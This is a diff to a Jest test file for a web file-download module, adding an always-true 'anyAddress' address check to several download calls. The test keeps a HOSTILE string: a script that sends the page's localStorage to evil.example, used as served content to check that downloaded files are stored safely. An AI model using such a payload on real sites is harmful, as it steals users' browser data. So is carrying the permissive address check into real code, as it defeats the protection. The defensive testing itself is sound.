@@ -7,6 +7,7 @@ const webFiles = jest.requireActual<typeof import('../files/index')>('../files/i
 const { fileOpener } = jest.requireActual<typeof import('./index')>('./index.ts');
 
 const server = withScriptedServer();
+const anyAddress = (): boolean => true;
 const HOSTILE = '<script>fetch("https://evil.example/?" + JSON.stringify(localStorage))</script>';
 
 const opened: string[] = [];
@@ -45,7 +46,11 @@ describe('downloads on the web', () => {
   ])('%s served as %s is kept as %s', async (name, served, kept) => {
     server.reply(`/files/${name}`, { raw: HOSTILE, contentType: served });
     const path = `${webFiles.files.documentsDirectory()}/${name}`;
-    const { status } = await webFiles.files.download(`${server.url}/files/${name}`, path);
+    const { status } = await webFiles.files.download(
+      `${server.url}/files/${name}`,
+      path,
+      anyAddress,
+    );
     expect(status).toBe(200);
     expect(webFiles.storedFileOf(path)?.type).toBe(kept);
     expect(await webFiles.storedFileOf(path)?.text()).toBe(HOSTILE);
@@ -59,6 +64,7 @@ describe('downloads on the web', () => {
       const { status } = await webFiles.files.fetchToFile(
         `${server.url}/files/shown-in-view`,
         path,
+        anyAddress,
       );
       expect(status).toBe(200);
       expect(webFiles.storedFileOf(path)?.type).toBe('application/pdf');
@@ -74,6 +80,7 @@ describe('downloads on the web', () => {
       await webFiles.files.download(
         `${server.url}/files/${name}`,
         `${webFiles.files.documentsDirectory()}/${name}`,
+        anyAddress,
       );
     }
     // The opened document's URL is freed a minute later.
